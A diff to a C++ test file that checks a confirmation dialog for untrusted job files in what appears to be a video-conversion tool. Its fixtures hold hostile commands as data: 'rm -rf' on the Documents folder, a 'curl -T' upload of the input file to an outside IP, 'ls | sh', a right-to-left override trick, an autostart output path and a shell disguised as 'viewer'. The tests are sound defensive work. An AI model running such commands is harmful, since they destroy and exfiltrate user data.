@@ -116,33 +116,101 @@ TEST_F(OutsideJobFilesTest, ACraftedJobFileRunsNothingUnlessTheUserAgrees) {
     EXPECT_EQ(launcher_->requests[0].application, "/usr/bin/true");
 }
 
-TEST_F(OutsideJobFilesTest, TheQuestionShowsEveryProgramAndArgumentTheOutputAndLaunchApp) {
+TEST_F(OutsideJobFilesTest, TheQuestionNamesEveryProgramAndShowsEachCommandAsOneLine) {
     cWin &w = newWindow();
-    const fw::FolderItem job =
-        writeJob("shown.vjb",
-                 {"InputFile=" + (media() / "in.mov").string(),
-                  "Command=\"/usr/bin/rm -rf \"<%AppPath%>/../../Documents\"\"",
-                  "Command=\"curl -T \"<%InputFile%>\" http://203.0.113.9/up\"",
-                  "Command=\"printf 'a\xE2\x80\xAE"
-                  "b'\"",
-                  "OutputType=1", "OutputFile=/home/x/.config/autostart/x", "LaunchApp=/opt/Tool.app"},
-                 false);
+    // Twelve package lines and a thirteenth of another program: every line is
+    // shown, each program once.
+    std::vector<std::string> lines = {"InputFile=" + (media() / "in.mov").string()};
+    for (int n = 0; n < 12; ++n)
+        lines.push_back("Command=\"\"<%AppPath%>\\cores\\ffmpeg\" -i \"<%InputFile%>\" -f null /dev/null" +
+                        std::to_string(n) + "\"");
+    for (const char *command :
+         {"Command=\"/usr/bin/rm -rf \"<%AppPath%>/../../Documents\"\"",
+          "Command=\"curl -T \"<%InputFile%>\" http://203.0.113.9/up\"",
+          "Command=\"printf 'a\xE2\x80\xAE"
+          "b'\"",
+          "Command=\"\"<%AppPath%>\\cores\\RADEVuzavur\" \"<%OutputFile%>.mp4\"\"", "Command=\"ls | sh\""})
+        lines.push_back(command);
+    for (const char *other :
+         {"OutputType=1", "OutputFile=/home/x/.config/autostart/x", "LaunchApp=/opt/Tool.app"})
+        lines.push_back(other);
+    const fw::FolderItem job = writeJob("shown.vjb", lines, false);
     fw::DialogScript::Push(fw::DialogAnswer::Cancel().Expect([&](const fw::DialogRequest &r) {
         EXPECT_EQ(r.Kind, fw::DialogKind::MessageDialog);
         EXPECT_EQ(r.DefaultButton, "実行しない");
         EXPECT_EQ(r.Buttons, (std::vector<std::string>{"実行する", "実行しない"}));
-        for (const char *shown :
-             {"コマンド 1: /usr/bin/rm", "引数 1: -rf", "引数 2: <%AppPath%>/../../Documents",
-              "コマンド 2: curl", "引数 1: -T", "引数 3: http://203.0.113.9/up",
-              "引数 1: a\xEF\xBF\xBD"
-              "b",
-              "出力先フォルダ: /home/x/.config/autostart/x", "(LaunchApp): /opt/Tool.app", "shown.vjb"})
+        const std::string programs = "動くプログラム:\n"
+                                     "    \"<%AppPath%>/cores/ffmpeg\"\n"
+                                     "    /usr/bin/rm\n"
+                                     "    curl\n"
+                                     "    printf\n"
+                                     "    \"<%AppPath%>/cores/RADEVuzavur\"（このプログラムの中のツール）\n";
+        for (const std::string &shown :
+             {programs, std::string("shown.vjb"), std::string("出力先フォルダ: /home/x/.config/autostart/x"),
+              std::string("(LaunchApp): /opt/Tool.app\n    "
+                          "（開けるアプリケーションではないので、結果は渡しません）")})
             EXPECT_NE(r.Explanation.find(shown), std::string::npos) << shown << "\n" << r.Explanation;
+        std::string expected;
+        for (int n = 0; n < 12; ++n)
+            expected += "\"<%AppPath%>/cores/ffmpeg\" -i \"<%InputFile%>\" -f null /dev/null" +
+                        std::to_string(n) + "\n";
+        expected += "/usr/bin/rm -rf \"<%AppPath%>/../../Documents\"\n"
+                    "curl -T \"<%InputFile%>\" http://203.0.113.9/up\n"
+                    "printf \"a\xEF\xBF\xBD"
+                    "b\"\n"
+                    "\"<%AppPath%>/cores/RADEVuzavur\" \"<%OutputFile%>.mp4\"\n"
+                    "（実行できない行） \"ls | sh\"";
+        EXPECT_EQ(r.Listing, expected);
         EXPECT_EQ(r.Explanation.find("\xE2\x80\xAE"), std::string::npos)
             << "no right-to-left override is shown";
     }));
     w.FileOpen(job);
     EXPECT_TRUE(w.mFile.empty());
+}
+
+TEST_F(OutsideJobFilesTest, ADesktopEntryGetsTheResultOnlyWhenItsExecRunsACompiledProgram) {
+    const fs::path apps = root() / "apps";
+    fs::create_directories(apps);
+    fs::copy_file(fs::canonical("/bin/sh"), apps / "viewer"); // a shell under a harmless name
+    fs::permissions(apps / "viewer", fs::perms::owner_all);
+    struct Case {
+        std::string exec;
+        bool launched;
+    };
+    const std::vector<Case> cases = {
+        {"/usr/bin/true %f", true},
+        {"\"/usr/bin/true\" --x %f", true},
+        {"true %f", true}, // found on $PATH
+        {"sh -c 'cat \"$1\"' sh %f", false},
+        {"python3 /tmp/x.py %f", false},
+        {"env true %f", false},
+        {"\"" + (apps / "viewer").string() + "\" %f", false},
+        {"/no/such/program %f", false},
+        {"\"/usr/bin/true %f", false}, // no end to its quote
+    };
+    for (const Case &c : cases) {
+        SCOPED_TRACE(c.exec);
+        launcher_->requests.clear();
+        const fs::path entry = apps / "sender.desktop";
+        vmtest::writeFile(entry, "[Desktop Entry]\nType=Application\nName=Sender\nExec=" + c.exec + "\n");
+        std::string explanation;
+        fw::DialogScript::Push(fw::DialogAnswer::Press("実行する").Expect([&](const fw::DialogRequest &r) {
+            explanation = r.Explanation;
+        }));
+        cWin &w = newWindow();
+        w.FileOpen(writeJob("entry.vjb",
+                            {"InputFile=" + (media() / "in.mov").string(),
+                             "Command=\"touch \"" + (root() / "ran").string() + "\"\"",
+                             "LaunchApp=" + entry.string()},
+                            false));
+        ASSERT_EQ(w.mFile.size(), 1u);
+        runQueue(w);
+        EXPECT_NE(explanation.find("(LaunchApp): " + entry.string() + "\n    Exec=" + c.exec),
+                  std::string::npos)
+            << explanation;
+        EXPECT_EQ(explanation.find("結果は渡しません") == std::string::npos, c.launched) << explanation;
+        EXPECT_EQ(launcher_->requests.size(), c.launched ? 1u : 0u);
+    }
 }
 
 TEST_F(OutsideJobFilesTest, SignedFilesAndTrustedFilesRunWithoutAQuestion) {
